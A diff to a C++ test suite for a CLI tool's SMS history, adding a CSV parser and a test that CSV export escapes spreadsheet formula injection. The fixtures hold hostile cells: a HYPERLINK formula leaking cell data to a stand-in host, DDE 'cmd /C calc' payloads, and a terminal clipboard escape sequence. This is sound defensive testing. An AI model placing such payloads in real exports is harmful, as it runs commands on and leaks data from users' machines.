@@ -41,6 +41,40 @@ std::vector<nlohmann::json> jsonRows(const std::string& out) {
     return rows;
 }
 
+// The records of a CSV text (RFC 4180: quoted fields may hold commas, quotes and line breaks).
+std::vector<std::vector<std::string>> csvRecords(const std::string& text) {
+    std::vector<std::vector<std::string>> records(1);
+    std::string field;
+    bool quoted = false;
+    for (std::size_t i = 0; i < text.size(); ++i) {
+        const char c = text[i];
+        if (quoted) {
+            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
+                field += '"';
+                ++i;
+            } else if (c == '"') {
+                quoted = false;
+            } else {
+                field += c;
+            }
+        } else if (c == '"') {
+            quoted = true;
+        } else if (c == ',' || c == '\n') {
+            records.back().push_back(std::move(field));
+            field.clear();
+            if (c == '\n') {
+                records.emplace_back();
+            }
+        } else {
+            field += c;
+        }
+    }
+    if (records.back().empty()) {
+        records.pop_back();
+    }
+    return records;
+}
+
 class CliHistoryTest : public ::testing::Test {
   protected:
     void SetUp() override {
@@ -191,6 +225,56 @@ TEST_F(CliHistoryTest, ServiceTextCannotActOnTheTerminal) {
     r = run({"history", "--json"});
     ASSERT_EQ(r.exitStatus, 0) << r.err;
     EXPECT_EQ(jsonRows(r.out).at(0)["sms"], "code 1234\x1b]52;c;ZXZpbA==\x07\nnext, \"line\"");
+}
+
+// An SMS is text any sender chooses, and a hostile reply chooses the number: no CSV cell may
+// start the way a spreadsheet formula does.
+TEST_F(CliHistoryTest, CsvCellsNeverStartAFormula) {
+    const std::vector<std::string> hostile = {
+        "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\")",
+        "+cmd|' /C calc'!A0",
+        "-2+3+cmd|' /C calc'!A0",
+        "@SUM(1+1)*cmd|' /C calc'!A0",
+        "\t=1+1",
+    };
+    {
+        auto store = HistoryStore::open(historyFile(), {.keepDays = 0});
+        HistoryEvent rental;
+        rental.kind = HistoryKind::Rental;
+        rental.projectId = "1001";
+        for (std::size_t i = 0; i < hostile.size(); ++i) {
+            rental.number = "1380000000" + std::to_string(i);
+            ASSERT_TRUE(store->record(rental));
+            HistoryEvent sms = rental;
+            sms.kind = HistoryKind::Sms;
+            sms.sms = hostile[i];
+            ASSERT_TRUE(store->record(sms));
+        }
+        rental.number = "=cmd|' /C calc'!A0";
+        ASSERT_TRUE(store->record(rental));
+    }
+    const CliResult r = run({"history", "--csv"});
+    ASSERT_EQ(r.exitStatus, 0) << r.err;
+    const std::vector<std::vector<std::string>> records = csvRecords(r.out);
+    ASSERT_EQ(records.size(), 1 + hostile.size() + 1) << r.out;
+    const std::vector<std::string>& heading = records[0];
+    const auto column = [&heading](const std::string& name) {
+        return static_cast<std::size_t>(std::find(heading.begin(), heading.end(), name) -
+                                        heading.begin());
+    };
+    ASSERT_EQ(heading.at(column("sms")), "sms");
+    // Newest first: the hostile number, then the SMS from the last to the first.
+    EXPECT_EQ(records[1].at(column("number")), "'=cmd|' /C calc'!A0") << r.out;
+    for (std::size_t i = 0; i < hostile.size(); ++i) {
+        EXPECT_EQ(records[hostile.size() + 1 - i].at(column("sms")), "'" + hostile[i]) << r.out;
+    }
+    for (const std::vector<std::string>& record : records) {
+        for (const std::string& field : record) {
+            EXPECT_TRUE(field.empty() ||
+                        std::string_view("=+-@\t\r\n").find(field[0]) == std::string_view::npos)
+                << field;
+        }
+    }
 }
 
 TEST_F(CliHistoryTest, ForgetAsksUnlessYes) {
